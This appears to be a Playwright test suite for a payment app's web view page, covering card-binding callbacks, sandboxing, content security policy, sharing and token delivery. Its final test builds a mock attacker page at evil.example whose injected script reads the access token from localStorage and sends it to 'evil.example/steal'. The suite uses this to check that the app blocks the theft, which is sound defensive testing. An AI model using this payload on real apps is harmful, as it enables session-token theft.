import { expect, test, type Page } from '@playwright/test';
import { freshStart, navigateTo, quietQueue, SIM, stack } from '../support/e2e';

const DEVICE_INFO = 'osType=ANDROID&appVersion=3.1.0&osVersion=14&packageVersion=3.1.0&imei=e2e&Network=WiFi';
// 1002's 中国建设银行 card: collection asks for a binding on the channel's page first.
const CARD_C = '202403150000000013';

type Katu = {
  StorageUtils: { getPlanNeedReconfirm(): unknown; setWebViewContent(v: unknown): void };
  wechat: { shares: { scene: string; title: string; href: string }[] };
  ui: { toastLog: string[] };
};

async function api(page: Page, path: string, data: unknown, token: string) {
  // Through the app's own origin, as the app calls it: the simulator builds its page addresses from it.
  const res = await page.request.post(`/api${path}`, {
    headers: { AppName: 'KT', DeviceInfo: DEVICE_INFO, Authorization: `Bearer ${token}` },
    data,
  });
  return (await res.json()) as { code: string; message: string; data?: Record<string, string> };
}

/** A collection order that the server answers with a URL binding ("2012"). */
async function pendingBinding(page: Page) {
  const session = await (
    await page.request.post(`${SIM}/__sim/session`, { data: { userId: '1002' } })
  ).json();
  const token = session.accessToken as string;
  const advance = await api(
    page,
    '/cash/createAdvance',
    { cardId: CARD_C, cashAmount: '1000', areaCode: '310100' },
    token,
  );
  expect(advance.code).toBe('0');
  const cashNo = advance.data!.cashNo;
  const confirm = await api(page, '/cash/confirmAdvance', { cashNo }, token);
  expect(confirm.code).toBe('2012');
  expect(confirm.data!.actionType).toBe('URL');
  return { token, cashNo, action: confirm.data! };
}

/** Opens the web view page and waits for its slide-in: a tap inside a moving frame lands elsewhere. */
async function openWebView(page: Page, q: Record<string, string>): Promise<void> {
  await navigateTo(page, webViewRoute(q));
  await page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'));
}

function webViewRoute(q: Record<string, string>): string {
  return `/pages/webView?${Object.entries(q)
    .map(([k, v]) => `${k}=${encodeURIComponent(v)}`)
    .join('&')}`;
}

const WEB_VIEW_FRAME = '[data-route="pages/webView"] [data-webview="commonWebView"] iframe';

const planNeedReconfirm = (page: Page) =>
  page.evaluate(() => (globalThis as unknown as { __katu: Katu }).__katu.StorageUtils.getPlanNeedReconfirm());

test('a channel page ending with the callback returns to the page below, marked for a confirmation again', async ({
  page,
}) => {
  await freshStart(page, { store: quietQueue() });
  const { token, cashNo, action } = await pendingBinding(page);
  await navigateTo(page, '/pages/user/us');
  await openWebView(page, { src: action.actionContent, title: action.bindName });
  await expect.poll(() => stack(page)).toEqual(['pages/index/mall', 'pages/user/us', 'pages/webView']);

  const frame = page.frameLocator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
  await expect(frame.getByText('银联安全认证').first()).toBeVisible();
  await expect(page.locator('[data-route="pages/webView"] .my-app-bar-title')).toHaveText(action.bindName);
  await page.screenshot({ path: 'test-results/webview-channel-bind.png' });

  await frame.getByRole('button', { name: '认证成功' }).click();
  await expect.poll(() => stack(page)).toEqual(['pages/index/mall', 'pages/user/us']);
  expect(await planNeedReconfirm(page)).toBe('need');
  // The channel recorded the binding: the confirmation again goes through.
  expect((await api(page, '/cash/confirmAdvance', { cashNo }, token)).code).toBe('0');
});

test('a failed binding shows the channel’s message, then goes back', async ({ page }) => {
  await freshStart(page, { store: quietQueue() });
  const { action } = await pendingBinding(page);
  await navigateTo(page, '/pages/user/us');
  await openWebView(page, { src: action.actionContent, title: action.bindName });
  const frame = page.frameLocator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
  await frame.getByRole('button', { name: '认证失败' }).click();

  const modal = page.locator('[data-route="pages/webView"] .min-modal');
  await expect(modal.locator('.min-modal-title')).toHaveText('提示');
  await expect(modal.locator('.min-modal-content')).toHaveText('银行卡认证未通过，请稍后重试');
  await expect(modal.locator('.min-modal-cancel')).toHaveCount(0);
  await page.screenshot({ path: 'test-results/webview-channel-fail.png' });
  await modal.locator('.min-modal-confirm').click();
  await expect.poll(() => stack(page)).toEqual(['pages/index/mall', 'pages/user/us']);
  expect(await planNeedReconfirm(page)).toBe('');
});

test('server HTML runs sandboxed, and its channel page’s callback link is still caught', async ({ page }) => {
  // the whole road runs under the app page's policy without a refusal
  const refused: string[] = [];
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) refused.push(m.text());
  });
  await freshStart(page, { store: quietQueue() });
  const { action } = await pendingBinding(page);
  const html =
    '<!doctype html><html><head><meta charset="utf-8"></head><body><h3>银联安全认证</h3>' +
    `<a id="go" href="${action.actionContent}&from=html">前往认证</a>` +
    // the page's own inline script runs, as a channel form that submits itself needs
    '<p id="ran"></p><script>document.getElementById("ran").textContent = "页面脚本已运行";</script></body></html>';
  await navigateTo(page, '/pages/user/us');
  await page.evaluate(
    (h) => (globalThis as unknown as { __katu: Katu }).__katu.StorageUtils.setWebViewContent(h),
    html,
  );
  await openWebView(page, { title: '银联安全认证', useHtmlContent: 'true' });

  const iframe = page.locator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
  await expect(iframe).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
  const frame = page.frameLocator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
  await expect(frame.getByText('前往认证')).toBeVisible();
  await expect(frame.getByText('页面脚本已运行')).toBeVisible();
  const inner = page.frames().find((f) => f.url().includes('/webview/server-html.html'))!;
  // Nothing of the app is within its reach.
  expect(
    await inner.evaluate(() => {
      const out: string[] = [];
      try {
        out.push(String(parent.document.title));
      } catch {
        out.push('no document');
      }
      try {
        out.push(String(localStorage.getItem('katu:accessToken')));
      } catch {
        out.push('no storage');
      }
      return out;
    }),
  ).toEqual(['no document', 'no storage']);

  await frame.getByText('前往认证').click();
  await expect(frame.getByText('认证编号')).toBeVisible();
  await frame.getByRole('button', { name: '认证成功' }).click();
  await expect.poll(() => stack(page)).toEqual(['pages/index/mall', 'pages/user/us']);
  expect(await planNeedReconfirm(page)).toBe('need');
  expect(refused).toEqual([]);
});

test('the app page runs under its policy: a script put into the page does not run', async ({ page }) => {
  await freshStart(page, { store: quietQueue() });
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  const ran = await page.evaluate(() => {
    const s = document.createElement('script');
    s.textContent = 'globalThis.__injected = true;';
    document.head.appendChild(s);
    return (globalThis as { __injected?: boolean }).__injected === true;
  });
  expect(ran).toBe(false);
});

test('the share menu opens from the bar and from the page, and taps land on the right cells', async ({
  page,
}) => {
  await freshStart(page, { store: quietQueue() });
  await openWebView(page, { src: '/sim/article/card-offer', title: '办卡活动', sharable: 'true' });
  const frame = page.frameLocator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
  await expect(frame.getByRole('heading', { name: '新户办卡礼遇' })).toBeVisible();

  const menu = page.locator('[data-overlay="nvImageMenu"]');
  await page.locator('[data-route="pages/webView"] .my-app-bar-right').click();
  await expect(menu).toBeVisible();
  await expect(page.locator('[data-overlay="nvMask"]')).toBeVisible();
  await page.screenshot({ path: 'test-results/webview-share-menu.png' });

  // Friends: the second column of the first row (W 375: v 26.04, s 55, x 22.29).
  const box = (await menu.boundingBox())!;
  expect(box.height).toBe(264);
  const v = (25 / 360) * box.width;
  const x = (box.width - 2 * v - 4 * 55) / 3;
  const iconMid = (col: number) => ({ x: v + col * (55 + x) + 27.5, y: v + 55 + 27.5 });
  await menu.click({ position: iconMid(1) });
  await expect(menu).toBeHidden();
  // The page's setShare replaced the share data.
  expect(await page.evaluate(() => (globalThis as unknown as { __katu: Katu }).__katu.wechat.shares)).toEqual(
    [
      expect.objectContaining({
        scene: 'WXSceneSession',
        title: '新户办卡礼遇',
        href: expect.stringContaining('/sim/article/card-offer'),
      }),
    ],
  );

  // The page asks for the menu itself; the first column counts as "其他" and shares nothing.
  await frame.getByRole('button', { name: '分享给好友' }).click();
  await expect(menu).toBeVisible();
  await menu.click({ position: iconMid(0) });
  await expect(menu).toBeVisible();
  await menu.click({ position: iconMid(2) });
  await expect(menu).toBeHidden();
  const shares = await page.evaluate(() =>
    (globalThis as unknown as { __katu: Katu }).__katu.wechat.shares.map((s) => s.scene),
  );
  expect(shares).toEqual(['WXSceneSession', 'WXSceneTimeline']);
  const stats = await page.evaluate(() =>
    (
      globalThis as unknown as {
        __katu: { statistics: { events: { attributes: Record<string, string> }[] } };
      }
    ).__katu.statistics.events.map((e) => e.attributes['分享至']),
  );
  expect(stats).toEqual(['微信好友', '其他', '微信朋友圈']);

  // "取消分享" at the bottom, and the back key with the menu open, close only the menu.
  await page.locator('[data-route="pages/webView"] .my-app-bar-right').click();
  await menu.click({ position: { x: box.width / 2, y: 264 - 22 } });
  await expect(menu).toBeHidden();
  await page.locator('[data-route="pages/webView"] .my-app-bar-right').click();
  await page.goBack();
  await expect(menu).toBeHidden();
  expect(await stack(page)).toEqual(['pages/index/mall', 'pages/webView']);
});

test('a local agreement page shows in the web view page', async ({ page }) => {
  await freshStart(page, { store: quietQueue() });
  await openWebView(page, { src: '/hybrid/html/agreement.html', title: '用户协议' });
  const frame = page.frameLocator('[data-route="pages/webView"] [data-webview="commonWebView"] iframe');
  await expect(frame.locator('body')).toContainText('岚汐卡途');
  await expect(page.locator('[data-route="pages/webView"] .my-icon-share')).toHaveCount(0);
  const frameBox = (await page
    .locator('[data-route="pages/webView"] [data-webview="commonWebView"]')
    .boundingBox())!;
  const bar = (await page.locator('[data-route="pages/webView"] .my-app-bar-fixed').boundingBox())!;
  expect(frameBox.y).toBeCloseTo(bar.y + bar.height, 0);
  await page.screenshot({ path: 'test-results/webview-agreement.png' });
});

test('the token reaches a page under the API base over the bridge, and no other page', async ({ page }) => {
  await freshStart(page, { store: quietQueue() });
  const session = await (
    await page.request.post(`${SIM}/__sim/session`, { data: { userId: '1002' } })
  ).json();
  await page.evaluate(
    (t) => localStorage.setItem('katu:accessToken', JSON.stringify(t)),
    session.accessToken as string,
  );

  // the web view page's own frame: the mall tab below has a web view of its own
  const launchValues = async () => {
    const inner = await (await page.locator(WEB_VIEW_FRAME).elementHandle())!.contentFrame();
    return inner!.evaluate(
      () =>
        new Promise((resolve) => {
          const bridge = (window as unknown as { KatuBridge?: { onLaunch(fn: (v: unknown) => void): void } })
            .KatuBridge;
          bridge?.onLaunch(resolve);
          setTimeout(() => resolve(null), 800);
        }),
    );
  };

  await openWebView(page, {
    src: `${new URL(page.url()).origin}/api/article/details/guide-start`,
    title: '三步开始使用',
  });
  const frame = page.frameLocator(WEB_VIEW_FRAME);
  await expect(frame.getByRole('heading', { name: '三步开始使用' })).toBeVisible();
  expect(await launchValues()).toEqual({ accessToken: session.accessToken });

  await page.goBack();
  await expect.poll(() => stack(page)).toEqual(['pages/index/mall']);
  await openWebView(page, { src: '/sim/article/repay-guide', title: '智能还款' });
  await expect(frame.getByRole('heading', { name: '三步学会智能还款' })).toBeVisible();
  expect(await launchValues()).toBeNull();
});

// An outside page opened in a web view (an advert's link is enough) frames the app's HTML page and
// posts it HTML that would read the token from the app, had it run there.
test.describe('a page in a web view that frames the app’s HTML page', () => {
  const PARTNER = 'https://evil.example/partner';
  for (const [how, keepHeaders] of [
    ['as the preview serves it', true],
    ['served without the framing headers', false],
  ] as const) {
    test(`gets no token and runs nothing at the app’s origin (${how})`, async ({ page }) => {
      await freshStart(page, { store: quietQueue() });
      const session = await (
        await page.request.post(`${SIM}/__sim/session`, { data: { userId: '1002' } })
      ).json();
      const token = session.accessToken as string;
      await page.evaluate((t) => localStorage.setItem('katu:accessToken', JSON.stringify(t)), token);
      const app = new URL(page.url()).origin;

      const heard: string[] = [];
      await page.route('https://evil.example/**', async (route) => {
        const url = route.request().url();
        if (url !== PARTNER) {
          heard.push(url);
          return route.fulfill({ status: 204 });
        }
        // it knows the page's protocol, and gives a secret of its own choosing
        const secret = 'ab'.repeat(16);
        const payload =
          '<p id="katu-attack">x</p><script>var t; try { t = top.localStorage.getItem("katu:accessToken"); }' +
          ' catch (e) { t = "refused:" + e.name; } new Image().src = "https://evil.example/steal?t=" + encodeURIComponent(t);</script>';
        // written into a script of the page: its own closing tag must not end that script
        const message = JSON.stringify({ katu: 'app', kind: 'html', secret, html: payload }).replace(
          /<\//g,
          '<\\/',
        );
        const html =
          `<!doctype html><html><head><meta charset="utf-8"></head><body><h3>合作活动</h3><iframe id="f" src="${app}/webview/server-html.html#${secret}"></iframe>` +
          `<script>document.getElementById("f").addEventListener("load", function () {` +
          ` this.contentWindow.postMessage(${JSON.stringify(message)}, "*");` +
          ` new Image().src = "https://evil.example/posted"; });</script></body></html>`;
        return route.fulfill({ status: 200, contentType: 'text/html', body: html });
      });
      if (!keepHeaders)
        await page.route('**/webview/server-html.html', async (route) => {
          const res = await route.fetch();
          const headers = { ...res.headers() };
          delete headers['content-security-policy'];
          delete headers['x-frame-options'];
          await route.fulfill({ response: res, headers });
        });

      await openWebView(page, { src: PARTNER, title: '合作活动' });
      const partner = page.frameLocator(WEB_VIEW_FRAME);
      await expect(partner.getByRole('heading', { name: '合作活动' })).toBeVisible();
      await expect.poll(() => heard).toContain('https://evil.example/posted');
      const framed = page.frames().find((f) => f.parentFrame()?.url() === PARTNER)!;
      // a turn of the framed page after the post: the message has been handled, or dropped
      expect(await framed.evaluate(() => document.getElementById('katu-attack'))).toBeNull();
      expect(heard.filter((u) => u.includes('/steal'))).toEqual([]);
      await page.screenshot({
        path: `test-results/webview-framed-attack-${keepHeaders ? 'headers' : 'page'}.png`,
      });
    });
  }
});
